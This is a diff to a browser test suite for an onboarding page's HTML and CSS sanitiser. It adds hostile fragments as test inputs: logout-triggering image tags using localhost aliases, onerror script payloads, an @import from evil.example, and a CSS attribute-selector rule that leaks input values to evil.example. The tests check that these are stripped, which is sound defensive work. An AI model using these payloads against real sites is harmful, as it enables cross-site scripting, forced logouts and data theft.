@@ -76,6 +76,7 @@ export function pageTests2(env, open, part) {
 
   onboardingTest('the sanitiser leaves nothing active in hostile fragments', async () => {
     const { context, page } = await open();
+    const port = new URL(env.base).port;
     const cases = [
       // fragment, expected markup
       ['<p>Hello <b>world</b></p>', '<p>Hello <b>world</b></p>'],
@@ -104,6 +105,11 @@ export function pageTests2(env, open, part) {
         '<p style="width: calc(100% - 2px); color: var(--accent)">v</p>'],
       // An image never names the console itself: its paths act on a GET.
       ['<img src="' + env.base + 'api/member/logout" alt="x">', '<img alt="x">'],
+      // Nor by another name of this machine on the console's port; another port is another server.
+      ...['localhost', 'LOCALHOST.', 'app.localhost', '[::1]', '127.0.0.2', '2130706433', '0.0.0.0', '[::ffff:127.0.0.1]']
+        .map((host) => ['<img src="http://' + host + ':' + port + '/api/member/logout" alt="x">', '<img alt="x">']),
+      ['<img src="http://127.0.0.1:1/a.png">', '<img src="http://127.0.0.1:1/a.png">'],
+      ['<img src="https://cdn.example:' + port + '/a.png">', '<img src="https://cdn.example:' + port + '/a.png">'],
       ['<custom-el onclick="x()"><b>kept</b></custom-el>', '<b>kept</b>'],
       ['<noscript><p title="</noscript><img src=x onerror=window.__pwned=7>"></p></noscript>', ''],
       ['<template><img src=x onerror=window.__pwned=8></template>', ''],
@@ -142,7 +148,7 @@ export function pageTests2(env, open, part) {
     const firstRun = (s) => {
       s.onboarding = { is_first_run: true, config: {
         install: { slides: ['<p>slide 1</p>', '<p>slide 2<script>window.__pwned=2</script></p>'], interval: 400,
-          css: '@import "https://evil.example/a.css";.ob-box{outline:1px solid red}' },
+          css: '@import "https://evil.example/a.css";.ob-slide p{outline:1px solid red}' },
         promotions: { css: 'input[value^="a"]{background:url(https://evil.example/?a)}' },
         onboarding: { steps, default_base_url: 'https://relay.example/v1' },
         announcement: '<p onclick="x()">News</p>' } };
@@ -157,10 +163,12 @@ export function pageTests2(env, open, part) {
         button: document.querySelector('[data-act="ob-start"]').textContent,
         announcement: document.querySelector('.ob-announcement').innerHTML,
         style: (document.getElementById('maker-styles') || {}).textContent,
+        slide: getComputedStyle(document.querySelector('.ob-slide p')).outlineStyle,
         pwned: window.__pwned === undefined ? null : window.__pwned,
       }));
-      assert.deepEqual(start, { sidebar: 'none', dots: '123456', button: 'Start <now>', announcement: '<p>News</p>',
-        style: '.ob-box { outline-color: red; outline-style: solid; outline-width: 1px }', pwned: null });
+      assert.deepEqual(start, { sidebar: 'none', dots: '123456', button: 'Start <now>',
+        announcement: '<div class="maker-fragment"><p>News</p></div>',
+        style: '.maker-fragment :is(.ob-slide p) { outline: red solid 1px; }', slide: 'solid', pwned: null });
       await page.waitForFunction(() => document.querySelectorAll('.ob-slide')[1].classList.contains('active'), null, { timeout: 3000 });
       await shot(page, 'wizard-welcome');
       await page.click('[data-act="ob-start"]');
@@ -190,7 +198,7 @@ export function pageTests2(env, open, part) {
       await page.click('.ob-panel.active [data-act="ob-next"]');
 
       // Chat: a message goes to the agent over the live channel.
-      assert.equal(await page.innerHTML('.ob-panel.active .ob-line.bot'), '<b>Hi</b> there');
+      assert.equal(await page.innerHTML('.ob-panel.active .ob-line.bot'), '<div class="maker-fragment"><b>Hi</b> there</div>');
       await page.fill('#ob-chat-input', 'hello <b>bot</b>');
       await page.press('#ob-chat-input', 'Enter');
       const lines = await page.evaluate(() => Array.from(document.querySelectorAll('#ob-chat .ob-line')).map((l) => l.textContent));
